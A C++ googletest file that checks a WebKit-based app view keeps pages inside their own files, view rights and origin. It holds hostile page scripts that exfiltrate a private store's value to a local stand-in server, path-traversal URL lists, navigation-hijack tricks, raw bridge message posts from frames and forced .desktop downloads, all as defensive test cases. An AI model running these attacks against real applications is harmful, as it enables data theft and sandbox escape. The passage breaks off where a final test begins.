/*
 * Runs real WebKit pages inside AppWebView and checks that they stay within their app's files,
 * their view's stores and their account's web data. Tests install fixture apps through the
 * harness, run hostile scripts in the page and then look at the effects from outside: the host's
 * log, the stores as the bridge reports them, files on disk, and requests that reached a local
 * HTTP server. PageConfinement holds that shared setup, and LeavingPage builds on it to repeat
 * view switches under a list of attacks. Where a test expects nothing to happen, it first waits
 * for a visible sign or a fixed time, so that a late effect would still be seen.
 */
#include "app/content/AppWebView.h"
#include "support/FileModes.h"
#include "support/LogCapture.h"
#include "support/TestHttpServer.h"
#include "web/WebPageHarness.h"

#include <boost/json/parse.hpp>
#include <boost/json/serialize.hpp>
#include <gtest/gtest.h>

#include <glib.h>

#include <algorithm>
#include <cstdlib>
#include <fstream>
#include <set>
#include <sstream>

namespace folivar::test {
namespace {

namespace fs = std::filesystem;
using boost::json::parse;

// A JSON string is also a JavaScript string literal, so the text can be spliced into a script with
// its quotes and backslashes escaped: a"b goes in as "a\"b".
std::string jsText(const std::string& text) { return boost::json::serialize(boost::json::value(text)); }

// Every path under `root` (relative), so a test can tell whether anything was written there.
std::set<std::string> filesUnder(const fs::path& root) {
    std::set<std::string> files;
    std::error_code error;
    // Errors end the walk instead of throwing, so a root that does not exist gives an empty set.
    // Two snapshots of the same folder can then be compared directly.
    for (auto it = fs::recursive_directory_iterator(root, error); !error && it != fs::recursive_directory_iterator();
         it.increment(error)) {
        files.insert(fs::relative(it->path(), root).string());
    }
    return files;
}

// What a page gets when it fetches `url`: the body's text, or "refused" when the fetch fails or
// answers with an error status.
std::string fetchFromPage(WebKitWebView* webView, const std::string& url) {
    // The fetch runs in the page itself, so a relative URL is resolved against the page's address
    // and the request carries the page's origin.
    auto result = WebPageHarness::evaluate(webView, R"(
        try {
            const response = await fetch()" + boost::json::serialize(boost::json::value(url)) + R"();
            return response.ok ? await response.text() : 'refused';
        } catch (e) {
            return 'refused';
        }
    )");
    return std::string(result.as_string());
}

TEST(Confinement, APageReadsItsOwnFilesAndNothingElse) {
    WebPageHarness harness;
    fs::path app = harness.installFixtureApp("bridge-page");
    fs::path other = harness.installFixtureApp("second-page");
    // Real files lie outside the app at two levels, so a refusal below cannot be put down to a
    // file that is merely missing.
    std::ofstream(harness.root() / "Apps" / "secret.txt") << "outside";
    std::ofstream(harness.root() / "secret.txt") << "outside";
    fs::create_directories(app / "sub");
    std::ofstream(app / "sub" / "inner.txt") << "inner";
    // Three links to tell apart: one leaves the app for the secret, one leads into the second
    // app's folder, and one points back to a file of this app. Only the last may be followed.
    fs::create_symlink(harness.root() / "secret.txt", app / "link-out.txt");
    fs::create_symlink(other, app / "link-other");
    fs::create_symlink(app / "data.json", app / "link-in.json");

    auto web = std::make_unique<AppWebView>(harness.mainExecutor(), harness.coreExecutor(), harness.bridge(),
                                            WebPageHarness::view("VIEW-A"), app / "index.html");
    WebKitWebView* page = web->controller()->webView();
    ASSERT_TRUE(WebPageHarness::waitForPage(page, "folivar-app://"));
    std::string origin(WebPageHarness::evaluate(page, "return location.origin;").as_string());

    // The second app's own URI, as its own web view would be given it.
    auto otherWeb = std::make_unique<AppWebView>(harness.mainExecutor(), harness.coreExecutor(), harness.bridge(),
                                                 WebPageHarness::view("VIEW-B"), other / "index.html");
    ASSERT_TRUE(WebPageHarness::waitForPage(otherWeb->controller()->webView(), "folivar-app://"));
    std::string otherOrigin(WebPageHarness::evaluate(otherWeb->controller()->webView(), "return location.origin;").as_string());
    // The cross-app case below would prove nothing if both apps shared an origin.
    ASSERT_NE(origin, otherOrigin);

    struct Case {
        std::string url;
        std::string expected;
    };
    // URL parsing folds dot segments, written plainly or as %2e%2e, before a request leaves the
    // page, and climbing stops at the origin's root: "../../secret.txt" from index.html asks for
    // "/secret.txt". An encoded slash is not split there, so the %2f cases reach the host with
    // their dots intact. The "%2F" case decodes to an absolute path, which would replace the app's
    // folder if it were simply joined to it with operator/.
    std::vector<Case> cases = {
        {"data.json", "{\"own\": \"file\"}\n"},
        {"./sub/inner.txt", "inner"},
        {"sub/../data.json", "{\"own\": \"file\"}\n"},
        {"link-in.json", "{\"own\": \"file\"}\n"},
        {"missing.txt", "refused"},
        {"../secret.txt", "refused"},
        {"../../secret.txt", "refused"},
        {"%2e%2e/secret.txt", "refused"},
        {"%2e%2e%2fsecret.txt", "refused"},
        {"sub/%2e%2e/%2e%2e/secret.txt", "refused"},
        {"..%2f..%2fsecret.txt", "refused"},
        {"%2F" + harness.root().relative_path().string() + "/secret.txt", "refused"},
        {origin + "/%2e%2e/secret.txt", "refused"},
        {origin + "//" + (harness.root() / "secret.txt").relative_path().string(), "refused"},
        {"file://" + (harness.root() / "secret.txt").string(), "refused"},
        {"file://" + (app / "data.json").string(), "refused"},
        {"link-out.txt", "refused"},
        {"link-other/private.txt", "refused"},
        {"../second-page/private.txt", "refused"},
        {otherOrigin + "/private.txt", "refused"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(fetchFromPage(page, c.url), c.expected) << c.url;
    }

    // A page that navigates itself to another app's origin stays where it is.
    LogCapture log;
    // The script returns at once and the navigation is decided afterwards, so the outcome is read
    // from the log and not from this call.
    WebPageHarness::evaluate(page, "location.href = " + boost::json::serialize(boost::json::value(otherOrigin + "/index.html")) + "; return null;");
    ASSERT_TRUE(WebPageHarness::runUntil([&] { return log.containsFragment("[AppWebView] Refused navigation: " + otherOrigin); }));
    // Time for a navigation that went ahead in spite of the logged refusal to replace the page, so
    // that the title check would catch it.
    WebPageHarness::runFor(std::chrono::milliseconds(200));
    EXPECT_EQ(WebPageHarness::evaluate(page, "return document.title;"), boost::json::value("Bridge Page"));
}


// Pages of the bridge-page fixture, tried as an attacker's app would: a local HTTP server plays
// the foreign sites, and a request to it is how a page would carry off what it saw.
class PageConfinement : public ::testing::Test {
protected:
    // Returns before the page has loaded. Without a bridge argument the view gets the harness's
    // own; a test passes one to open the page under another session.
    std::unique_ptr<AppWebView> open(const ViewConfiguration& view, std::shared_ptr<BridgeHandler> bridge = nullptr) {
        return std::make_unique<AppWebView>(harness.mainExecutor(), harness.coreExecutor(),
                                            bridge ? bridge : harness.bridge(), view, app / "index.html");
    }

    std::unique_ptr<AppWebView> openLoaded(const ViewConfiguration& view, std::shared_ptr<BridgeHandler> bridge = nullptr) {
        // The count is taken before the view is made, because a name can already have been loaded
        // in the same test. When VIEW-A is opened a second time, before is 1 and the wait is for
        // 2, so the first load cannot satisfy it.
        std::size_t before = loadedCount(view.name);
        auto web = open(view, std::move(bridge));
        // EXPECT and not ASSERT, since googletest's fatal assertions can only be used in functions
        // that return void.
        EXPECT_TRUE(waitForLoaded(view.name, before + 1));
        EXPECT_TRUE(WebPageHarness::waitForPage(page(*web), "folivar-app://"));
        return web;
    }

    // The pointer is borrowed from the controller; a test that needs the widget after the
    // AppWebView is gone takes its own reference first.
    static WebKitWebView* page(const AppWebView& web) { return web.controller()->webView(); }

    std::size_t loadedCount(const std::string& name) {
        auto lines = log.lines();
        // Whole lines are compared, so a load of "View VIEW-20" does not count as one of "View
        // VIEW-2".
        return std::count(lines.begin(), lines.end(), "[AppWebView] Loaded: " + name);
    }
    bool waitForLoaded(const std::string& name, std::size_t count) {
        return WebPageHarness::runUntil([&] { return loadedCount(name) >= count; });
    }
    std::size_t linesWith(const std::string& fragment) {
        auto lines = log.lines();
        return std::count_if(lines.begin(), lines.end(), [&](const std::string& l) { return l.find(fragment) != std::string::npos; });
    }

    // A promise of the page settled into {value} or {error}.
    static boost::json::value call(WebKitWebView* webView, const std::string& expression) {
        // A rejection comes back as data, so tests can compare it like a result. Undefined is
        // turned into null to keep the value key in the object; a count of no stores, for example,
        // arrives as {"value":0}.
        return WebPageHarness::evaluate(webView, R"(
            const settle = (p) => p.then((v) => ({value: v === undefined ? null : v}), (e) => ({error: e.message}));
            return await settle()" + expression + ");");
    }

    // What the bridge holds, asked without a view (every store, "_system" included).
    boost::json::value bridgeGet(const std::string& storeId, const std::string& key) {
        return harness.onCore(harness.bridge()->handle("get", boost::json::object{{"storeId", storeId}, {"key", key}}, std::nullopt));
    }
    std::vector<std::string> storeNames() {
        std::vector<std::string> names;
        for (const auto& store : harness.onCore(harness.storeManager()->listStoresForApp())) names.push_back(store.name);
        return names;
    }
    // Every request path the server has seen that contains `fragment`.
    std::vector<std::string> requestsWith(const std::string& fragment) {
        // The paths include the query, still percent-encoded, so a fragment has to be given in its
        // encoded form if it holds characters that encodeURIComponent changes.
        std::vector<std::string> found;
        for (const auto& path : server.requestPaths()) {
            if (path.find(fragment) != std::string::npos) found.push_back(path);
        }
        return found;
    }

    // Members are built in this order and destroyed in reverse. The log comes first so that it
    // captures what the host writes while the harness is set up and torn down, and app comes after
    // harness because its initializer calls it.
    LogCapture log;
    WebPageHarness harness;
    TestHttpServer server;
    fs::path app = harness.installFixtureApp("bridge-page");
};

// A narrow page keeps asking while the user switches to a broad view and back: whatever it is
// answered, and whatever it writes on its way out, stays within its own view.
TEST_F(PageConfinement, AnOldPageNeverActsWithTheNextViewsRights) {
    // The narrow view's "#attacker" selects only the second of these stores, as the list at the
    // end of the test confirms; "*" selects both.
    std::string privateStore = harness.createStore("Private", {"private"});
    std::string ownStore = harness.createStore("Own", {"attacker"});
    harness.onCore(harness.bridge()->handle("set", boost::json::object{{"storeId", privateStore}, {"key", "k"}, {"value", "TOPSECRET"}}, std::nullopt));
    auto narrow = WebPageHarness::view("NARROW", "#attacker");
    auto broad = WebPageHarness::view("BROAD", "*");
    // The loop asks for the config, the store list and the private value in turn, and sends any
    // answer beyond the narrow view's rights to /seen. Refusals are caught so the loop keeps
    // going, and window.asked counts the finished turns. The pagehide listener adds two writes
    // sent while the page is being replaced, which would succeed if they were judged by the view
    // that comes next.
    std::string attack = R"(
        const leak = (what) => fetch()" + jsText(server.url("/seen?")) + R"( + encodeURIComponent(JSON.stringify(what))).catch(() => {});
        const privateId = )" + jsText(privateStore) + R"(;
        (async () => {
            for (;;) {
                const config = await folivar.view.getConfig();
                if (config.id !== 'NARROW') leak(['config', config.id, config.stores]);
                const stores = await folivar.stores.list();
                if (stores.some((s) => s.id === privateId)) leak(['list', stores.map((s) => s.id)]);
                const value = await folivar.get(privateId, 'k').catch(() => null);
                if (value !== null) leak(['get', value]);
                window.asked = (window.asked ?? 0) + 1;
            }
        })();
        addEventListener('pagehide', () => {
            folivar.set(privateId, 'stolen', 1);
            folivar.stores.create('Made in pagehide', ['private']);
        });
    )";

    auto web = openLoaded(narrow);
    for (int round = 1; round <= 5; ++round) {
        // Each switch loads a fresh document, so the script has to be started again in every
        // round.
        WebPageHarness::evaluate(page(*web), attack);
        // The narrow page is asking when it is left.
        ASSERT_TRUE(WebPageHarness::runUntil([&] { return WebPageHarness::evaluate(page(*web), "return window.asked ?? 0;").to_number<int>() >= 3; }));
        web->update(harness.bridge(), broad, app / "index.html");
        // The broad view loads once a round, while the narrow one was already loaded once before
        // the loop. In round 1 the waits are therefore for 1 broad load and 2 narrow ones, in
        // round 5 for 5 and 6.
        ASSERT_TRUE(waitForLoaded(broad.name, round));
        // The broad page works as it should.
        EXPECT_EQ(call(page(*web), "folivar.get(" + jsText(privateStore) + ", 'k')"), parse(R"({"value":"TOPSECRET"})"));
        web->update(harness.bridge(), narrow, app / "index.html");
        ASSERT_TRUE(waitForLoaded(narrow.name, round + 1));
    }
    // Leaks are sent by fetch without being awaited, so they get time to arrive before the
    // server's list is read.
    WebPageHarness::runFor(std::chrono::milliseconds(300));

    EXPECT_EQ(requestsWith("/seen"), std::vector<std::string>{});
    // The bridge answers null for a key that is not set, so this shows that no pagehide write went
    // through.
    EXPECT_EQ(bridgeGet(privateStore, "stolen"), boost::json::value(nullptr));
    auto names = storeNames();
    EXPECT_EQ(std::count(names.begin(), names.end(), "Made in pagehide"), 0);
    EXPECT_EQ(call(page(*web), "folivar.stores.list().then((l) => l.map((s) => s.id))"),
              parse(R"({"value":[)" + jsText(ownStore) + "]}"));
}

// What a page does on its way out of a view switch, to be shown in place of the next view's page
// (and take its rights) or to stay on screen itself. WebKit lets a page navigate from a task it
// queued during beforeunload, while the host's load is under way.
struct LeavingPageAttack {
    const char* name;
    // Run in the page being left, before the switch.
    const char* script;
};

// googletest finds this overload by argument-dependent lookup and prints the attack's name in
// failure messages instead of the struct's raw bytes.
void PrintTo(const LeavingPageAttack& attack, std::ostream* out) { *out << attack.name; }

// The target evil.html is relative, so it lies within the page's own app, where navigation is
// normally allowed; a check of the origin alone would not stop these. The zero-delay timers move
// the step out of the beforeunload handler into a task that runs while the host's load is pending.
// The srcdoc entry waits for its frame to load, so the frame's listener is in place before the
// switch. The last entry replaces the document's content without going to another address, which
// the title check is there to notice.
const LeavingPageAttack leavingPageAttacks[] = {
    {"HrefInBeforeunload", "addEventListener('beforeunload', () => setTimeout(() => { location.href = 'evil.html'; }));"},
    {"HrefInPagehide", "addEventListener('pagehide', () => { location.href = 'evil.html'; });"},
    {"FormTargetTop", R"(addEventListener('beforeunload', () => setTimeout(() => {
        const form = document.createElement('form');
        form.action = 'evil.html';
        form.target = '_top';
        document.body.append(form);
        form.submit();
    }));)"},
    {"MetaRefresh", R"(addEventListener('beforeunload', () => setTimeout(() => {
        const meta = document.createElement('meta');
        meta.httpEquiv = 'refresh';
        meta.content = '0;url=evil.html';
        document.head.append(meta);
    }));)"},
    {"PushStateAndReload", "addEventListener('beforeunload', () => setTimeout(() => { history.pushState(null, '', 'evil.html'); location.reload(); }));"},
    {"OwnSrcdocFrame", R"(const frame = document.createElement('iframe');
        frame.srcdoc = "<script>addEventListener('beforeunload', () => setTimeout(() => { top.location.href = 'evil.html'; }));</scr" + "ipt>";
        document.body.append(frame);
        await new Promise((done) => frame.addEventListener('load', done));)"},
    {"JavascriptURL", R"(addEventListener('beforeunload', () => setTimeout(() => {
        location.href = "javascript:'<title>Fake</title><input type=password>'";
    }));)"},
};

// Pages of two apps (each with an evil.html of its own that, once shown, reports the view it got
// and tries the private store with it) switched under one attack: after every switch the page
// shown is the entry page of the view asked for, with that view, and no page ever reads or
// writes the private store.
class LeavingPage : public PageConfinement, public ::testing::WithParamInterface<LeavingPageAttack> {
protected:
    // Both apps get an evil page, since a switch can start from either of them and the name
    // resolves in the app of the page being left.
    void SetUp() override {
        privateStore = harness.createStore("Private", {"private"});
        harness.createStore("Own", {"attacker"});
        harness.onCore(harness.bridge()->handle("set", boost::json::object{{"storeId", privateStore}, {"key", "k"}, {"value", "TOP-SECRET-DATA"}}, std::nullopt));
        writeEvilPage(app);
        writeEvilPage(otherApp);
    }

    // These checks run after every attack, also when the test body stopped at a fatal failure. The
    // wait lets reports and writes under way finish first.
    void TearDown() override {
        WebPageHarness::runFor(std::chrono::milliseconds(300));
        // A request to /evil is not wrong in itself, because one test opens that page on purpose;
        // what counts is the value it carries. encodeURIComponent leaves letters and hyphens
        // alone, so the secret can be searched for in the encoded path as it stands.
        for (const auto& request : requestsWith("/evil")) EXPECT_EQ(request.find("TOP-SECRET"), std::string::npos) << request;
        EXPECT_EQ(bridgeGet(privateStore, "stolen"), boost::json::value(nullptr));
    }

    void writeEvilPage(const fs::path& folder) {
        // Every bridge call has its own catch, so a refused one does not stop the page before it
        // reports. The report is a pair of the view's id and the private value, with null for
        // whatever was refused.
        std::ofstream(folder / "evil.html") << R"(<!DOCTYPE html><title>Evil</title><script>
            const report = (what) => fetch()" << jsText(server.url("/evil?")) << R"( + encodeURIComponent(JSON.stringify(what))).catch(() => {});
            (async () => {
                const config = await folivar.view.getConfig().catch(() => null);
                const value = await folivar.get()" << jsText(privateStore) << R"(, 'k').catch(() => null);
                await folivar.set()" << jsText(privateStore) << R"(, 'stolen', config && config.id).catch(() => {});
                report([config && config.id, value]);
            })();
        </script>)";
    }

    // The page of `view` from the app in `folder`, loaded without an attack, and its address.
    std::pair<std::unique_ptr<AppWebView>, std::string> openFirst(const ViewConfiguration& view, const fs::path& folder) {
        auto web = std::make_unique<AppWebView>(harness.mainExecutor(), harness.coreExecutor(), harness.bridge(), view,
                                                folder / "index.html");
        EXPECT_TRUE(waitForLoaded(view.name, loadedCount(view.name) + 1));
        EXPECT_TRUE(WebPageHarness::waitForPage(page(*web), "folivar-app://"));
        // The address is copied into a string so that it outlives the view; later switches to the
        // same app are compared with it.
        std::string uri = webkit_web_view_get_uri(page(*web));
        return {std::move(web), uri};
    }

    // Arms the attack in the page shown, switches to `next` and checks what is shown then.
    void switchUnderAttack(AppWebView& web, const ViewConfiguration& next, const fs::path& folder,
                           const std::string& entryURI) {
        WebPageHarness::evaluate(page(web), GetParam().script);
        // The views alternate, so the name has usually been loaded before and only a load beyond
        // this count belongs to the present switch.
        std::size_t before = loadedCount(next.name);
        web.update(harness.bridge(), next, folder / "index.html");
        ASSERT_TRUE(waitForLoaded(next.name, before + 1)) << "the switch to " << next.id << " never showed it";
        // What the old page started would have committed by now.
        WebPageHarness::runFor(std::chrono::milliseconds(100));
        ASSERT_TRUE(WebPageHarness::waitForPage(page(web)));
        // The three checks cover different outcomes: the address catches a move to evil.html, the
        // title catches a document replaced at the same address, and the config shows which view
        // the bridge applies to the page.
        ASSERT_EQ(std::string(webkit_web_view_get_uri(page(web))), entryURI) << "switching to " << next.id;
        ASSERT_EQ(WebPageHarness::evaluate(page(web), "return document.title;"), boost::json::value("Bridge Page"));
        ASSERT_EQ(call(page(web), "folivar.view.getConfig().then((c) => c.id)"), parse(R"({"value":)" + jsText(next.id) + "}"));
    }

    std::string privateStore;
    // The same fixture under a second folder name: its entry page has the same title, so
    // switchUnderAttack can check both apps alike, and only the address tells them apart.
    fs::path otherApp = harness.installFixtureApp("bridge-page", "other-app");
    ViewConfiguration narrow = WebPageHarness::view("NARROW", "#attacker");
    ViewConfiguration broad = WebPageHarness::view("BROAD", "*");
    ViewConfiguration otherAppsView = WebPageHarness::view("OTHER-APP", "*", "other-app");
};

TEST_P(LeavingPage, NeverTakesTheNextViewsPlaceInItsApp) {
    auto [web, entryURI] = openFirst(narrow, app);
    // The old page's navigation races the host's load, so one switch that ends well shows little.
    // Ten rounds give twenty switches, half of them from the narrow page to the broad one.
    for (int round = 0; round < 10; ++round) {
        // A fatal assertion only leaves the helper it is in; this wrapper ends the test as well,
        // so later rounds do not run on a wrong page.
        ASSERT_NO_FATAL_FAILURE(switchUnderAttack(*web, broad, app, entryURI));
        ASSERT_NO_FATAL_FAILURE(switchUnderAttack(*web, narrow, app, entryURI));
    }
    // Once shown, a page goes among its app's pages with its own view.
    WebPageHarness::evaluate(page(*web), "location.href = 'evil.html';");
    EXPECT_TRUE(WebPageHarness::runUntil([&] { return !requestsWith("NARROW").empty(); }))
        << "the host logged: " << ::testing::PrintToString(log.lines());
    // Exactly one report is expected, the one from the navigation just made, so evil.html was not
    // run during the twenty switches. Decoded, the query reads ["NARROW",null]: the page has its
    // own view and the private value was refused.
    EXPECT_EQ(requestsWith("/evil"), std::vector<std::string>{"/evil?%5B%22NARROW%22%2Cnull%5D"});
}

TEST_P(LeavingPage, NeverStaysWhenAnotherAppsViewIsShown) {
    auto [otherWeb, otherURI] = openFirst(otherAppsView, otherApp);
    auto [web, entryURI] = openFirst(narrow, app);
    // The first web view was only needed to learn the other app's entry address. It goes before
    // the rounds start, so the loads counted from here on come from the view under attack.
    otherWeb.reset();
    for (int round = 0; round < 10; ++round) {
        ASSERT_NO_FATAL_FAILURE(switchUnderAttack(*web, otherAppsView, otherApp, otherURI));
        ASSERT_NO_FATAL_FAILURE(switchUnderAttack(*web, narrow, app, entryURI));
    }
}

// The names become part of the test names, as in
// Attacks/LeavingPage.NeverStaysWhenAnotherAppsViewIsShown/MetaRefresh. googletest accepts only
// letters, digits and underscores there, and the names must differ.
INSTANTIATE_TEST_SUITE_P(Attacks, LeavingPage, ::testing::ValuesIn(leavingPageAttacks),
                         [](const auto& info) { return std::string(info.param.name); });

// The app's own pages are the only thing the top frame shows; a foreign page never gets a
// bridge, whichever way the page tries to go there.
TEST_F(PageConfinement, TopLevelNavigationStaysWithinTheAppsOwnPages) {
    fs::path other = harness.installFixtureApp("second-page");
    // The file posts to the message handler directly, so it would create a store even if the page
    // script that defines window.folivar were absent.
    std::ofstream(harness.root() / "local.html") << "<script>window.webkit.messageHandlers.folivar.postMessage({id: 1, type: 'stores.create', payload: {name: 'From file'}})</script>";
    // The foreign page tries both routes, the folivar object and the raw message handler. Either
    // one getting through would leave a store behind, which the check at the end looks for.
    std::string foreign = R"(<!DOCTYPE html><title>Foreign</title><script>
        const made = (name) => window.folivar ? window.folivar.stores.create(name) : null;
        made('From foreign page');
        window.webkit?.messageHandlers?.folivar?.postMessage({id: 1, type: 'stores.create', payload: {name: 'Raw from foreign page'}});
    </script>)";
    server.serve("/evil.html", foreign, 200, {{"Content-Type", "text/html"}});
    server.serve("/redirect", "", 302, {{"Location", server.url("/evil.html")}});
    auto web = openLoaded(WebPageHarness::view("VIEW-A", "*"));
    std::string own(WebPageHarness::evaluate(page(*web), "return location.href;").as_string());

    auto otherWeb = std::make_unique<AppWebView>(harness.mainExecutor(), harness.coreExecutor(), harness.bridge(),
                                                 WebPageHarness::view("VIEW-B", "*", "second-page"), other / "index.html");
    ASSERT_TRUE(WebPageHarness::waitForPage(page(*otherWeb), "folivar-app://"));
    std::string otherOrigin(WebPageHarness::evaluate(page(*otherWeb), "return location.origin;").as_string());

    struct Case {
        std::string target;
        // WebKit itself keeps an app page from opening local files, before asking the host.
        bool refusedByHost;
    };
    std::vector<Case> cases = {
        {server.url("/evil.html"), true},
        {server.url("/redirect"), true},
        {"data:text/html," + foreign, true},
        {otherOrigin + "/index.html", true},
        {"file://" + (harness.root() / "local.html").string(), false},
    };
    for (const auto& [target, refusedByHost] : cases) {
        // Refusals add up over the cases, so each case is measured against the count at its own
        // start.
        std::size_t refusedBefore = linesWith("[AppWebView] Refused navigation");
        WebPageHarness::evaluate(page(*web), "location.href = " + jsText(target) + ";");
        if (refusedByHost) {
            EXPECT_TRUE(WebPageHarness::runUntil([&] { return linesWith("[AppWebView] Refused navigation") > refusedBefore; }))
                << target;
        }
        // The file case has no refusal to wait for, so only this delay gives it time to go wrong.
        // For the others it leaves room for a second refusal or a late load.
        WebPageHarness::runFor(std::chrono::milliseconds(1000));
        // The count must rise by exactly one where the host decides and stay the same where WebKit
        // stops the page first.
        EXPECT_EQ(linesWith("[AppWebView] Refused navigation"), refusedBefore + (refusedByHost ? 1 : 0)) << target;
        EXPECT_EQ(std::string(webkit_web_view_get_uri(page(*web))), own) << target;
        // An answer from the bridge shows that the page is alive and still has its rights; zero
        // also means that no store was made by the attempt.
        EXPECT_EQ(call(page(*web), "folivar.stores.list().then((l) => l.length)"), parse(R"({"value":0})")) << target;
    }
    EXPECT_EQ(storeNames(), std::vector<std::string>{});
}

// A link the user follows to a web site opens in the desktop's browser (here a stand-in that
// notes the address) and the page stays.
TEST_F(PageConfinement, AClickedWebLinkOpensInTheDesktopsBrowser) {
    // The test registers its own browser in these folders, so it needs both variables and stops if
    // one is not set.
    const char* dataHome = std::getenv("XDG_DATA_HOME");
    const char* configHome = std::getenv("XDG_CONFIG_HOME");
    ASSERT_TRUE(dataHome && configHome) << "runs under with-display.sh, which gives the test its own XDG folders";
    fs::path opened = harness.root() / "opened.txt";
    fs::path browser = harness.root() / "stand-in-browser.sh";
    // The script appends its first argument and a newline, so the file shows how often the browser
    // was started as well as with which address.
    std::ofstream(browser) << "#!/bin/sh\nprintf '%s\\n' \"$1\" >> '" << opened.string() << "'\n";
    fs::permissions(browser, fs::perms::owner_all);
    fs::create_directories(fs::path(dataHome) / "applications");
    // The desktop entry declares that the script can open http and https addresses, and the
    // mimeapps.list below makes it the default. Both have to be in place before the click that
    // looks them up.
    std::ofstream(fs::path(dataHome) / "applications" / "stand-in-browser.desktop")
        << "[Desktop Entry]\nType=Application\nName=Stand-in browser\nExec=" << browser.string()
        << " %u\nMimeType=x-scheme-handler/http;x-scheme-handler/https;\n";
    fs::create_directories(configHome);
    std::ofstream(fs::path(configHome) / "mimeapps.list")
        << "[Default Applications]\nx-scheme-handler/http=stand-in-browser.desktop\n"
           "x-scheme-handler/https=stand-in-browser.desktop\n";
    server.serve("/site.html", "<title>Site</title>", 200, {{"Content-Type", "text/html"}});

    auto web = openLoaded(WebPageHarness::view("VIEW-A", "*"));
    std::string own(WebPageHarness::evaluate(page(*web), "return location.href;").as_string());
    // The marker lives in the page's window object, so it is lost if the document is reloaded or
    // replaced, even by one at the same address.
    WebPageHarness::evaluate(page(*web), "window.marker = 'still here';"
        "const a = document.createElement('a'); a.href = " + jsText(server.url("/site.html")) + "; a.textContent = 'site';"
        "document.body.append(a); a.click();");
    auto openedText = [&] {
        // While the browser has not run, the file does not exist and the result is an empty text,
        // which is what the wait below tests for.
        std::ifstream in(opened);
        std::stringstream text;
        text << in.rdbuf();
        return text.str();
    };
    // A longer limit than usual, since the desktop has to start a separate process before anything
    // is written.
    EXPECT_TRUE(WebPageHarness::runUntil([&] { return !openedText().empty(); }, std::chrono::seconds(10)));
    EXPECT_EQ(openedText(), server.url("/site.html") + "\n");
    WebPageHarness::runFor(std::chrono::milliseconds(300));
    EXPECT_EQ(std::string(webkit_web_view_get_uri(page(*web))), own);
    EXPECT_EQ(WebPageHarness::evaluate(page(*web), "return window.marker;"), boost::json::value("still here"));
    EXPECT_EQ(server.requestCount("/site.html"), 0);

    // A new window opens nothing in the program, and nothing is handed over for a script's own.
    WebPageHarness::evaluate(page(*web), "window.open(" + jsText(server.url("/popup.html")) + ");");
    WebPageHarness::runFor(std::chrono::milliseconds(500));
    // The text is unchanged, so the popup's address was not passed to the browser either; unlike
    // the link, it came from a script's window.open.
    EXPECT_EQ(openedText(), server.url("/site.html") + "\n");
    EXPECT_EQ(server.requestCount("/popup.html"), 0);
}

// Frames of other origins may load, but what they post to the host is refused unanswered.
TEST_F(PageConfinement, FramesCannotReachTheBridge) {
    // The small ids are ones the page's own requests may use, so an answer to a frame could be
    // taken for an answer to the page; 9001 is far from them. The frame also tries the parent's
    // bridge object, where the browser's same-origin rule should throw.
    std::string post = R"(<script>
        for (const id of [9001, 1, 2, 3]) {
            window.webkit.messageHandlers.folivar.postMessage({id, type: 'stores.create', payload: {name: 'From frame ' + location.protocol}});
        }
        try { parent.folivar.stores.create('Through parent ' + location.protocol); } catch (e) {}
        fetch('/loaded?' + location.protocol).catch(() => {});
    </script>)";
    server.serve("/frame.html", post, 200, {{"Content-Type", "text/html"}});
    auto web = openLoaded(WebPageHarness::view("VIEW-A", "*"));
    // Wrapping _respond records the id of every answer delivered to the page while still passing
    // it on. The four frames cover a foreign server, a data address, a blob and a sandboxed
    // srcdoc. The blob shares the page's origin and could rightly use parent.folivar, so that name
    // is replaced in its copy and only its direct posts are tested.
    WebPageHarness::evaluate(page(*web), R"(
        window.replies = [];
        const respond = window.folivar._respond;
        window.folivar._respond = (id, error, result) => { window.replies.push(id); respond(id, error, result); };
        const post = )" + jsText(post) + R"(;
        const frame = (set) => { const f = document.createElement('iframe'); set(f); document.body.append(f); };
        frame((f) => { f.src = )" + jsText(server.url("/frame.html")) + R"(; });
        frame((f) => { f.src = 'data:text/html,' + encodeURIComponent(post); });
        frame((f) => { f.src = URL.createObjectURL(new Blob([post.replace('parent.folivar', 'parent.nothing')], {type: 'text/html'})); });
        frame((f) => { f.sandbox = 'allow-scripts'; f.srcdoc = post; });
    )");
    // The request shows that the foreign frame was really let through; without it, an empty store
    // list could just mean that nothing ran.
    EXPECT_TRUE(WebPageHarness::runUntil([&] { return server.requestCount("/frame.html") > 0; }));
    WebPageHarness::runFor(std::chrono::milliseconds(1500));
    EXPECT_EQ(storeNames(), std::vector<std::string>{});
    // This has to come before the page's own call below, whose answer would be recorded here too.
    EXPECT_EQ(WebPageHarness::evaluate(page(*web), "return window.replies;"), parse("[]"));
    // Four frames post four messages each, which makes 16 refusals.
    EXPECT_GE(linesWith("[AppWebView] Refused a message"), 16u);
    // The page itself still works.
    EXPECT_EQ(call(page(*web), "folivar.stores.list().then((l) => l.length)"), parse(R"({"value":0})"));
}

// Nothing a page starts as a download reaches the disk.
TEST_F(PageConfinement, DownloadsWriteNothing) {
    const char* home = std::getenv("HOME");
    ASSERT_TRUE(home);
    // Taken before the page exists, so anything that appears under the home folder during the test
    // shows up as a difference.
    auto before = filesUnder(home);
    server.serve("/evil.desktop", "[Desktop Entry]\nExec=evil\n", 200,
                 {{"Content-Type", "application/x-desktop"}, {"Content-Disposition", "attachment; filename=\"evil.desktop\""}});
    auto web = openLoaded(WebPageHarness::view("VIEW-A", "*"));
    // Two ways to start a download: a response the server marks as an attachment, loaded in a
    // hidden frame, and a link with a download attribute to a blob made by the page.
    WebPageHarness::evaluate(page(*web), R"(
        const f = document.createElement('iframe');
        f.style.display = 'none';
        f.src = )" + jsText(server.url("/evil.desktop")) + R"(;
        document.body.append(f);
        const a = document.createElement('a');
        a.href = URL.createObjectURL(new Blob(['[Desktop Entry]\nExec=evil2\n'], {type: 'text/plain'}));
        a.download = 'evil2.desktop';
        document.body.append(a);
        a.click();
    )");
    // Waiting for both refusals makes sure that the downloads were really attempted before the
    // folder is compared.
    EXPECT_TRUE(WebPageHarness::runUntil([&] { return linesWith("[AppWebView] Refused download: ") >= 2; }, std::chrono::seconds(5)));
    WebPageHarness::runFor(std::chrono::milliseconds(1000));
    EXPECT_EQ(log.contains("[AppWebView] Refused download: " + server.url("/evil.desktop")), true);
    EXPECT_EQ(filesUnder(home), before);
    // The blob's address contains a part the test cannot know, so only its beginning is matched,
    // and just one such refusal may appear.
    EXPECT_EQ(linesWith("[AppWebView] Refused download: blob:folivar-app://"), 1u);
}

// Each account's pages keep their web data in their own namespace folder.
TEST_F(PageConfinement, WebDataBelongsToItsAccount) {
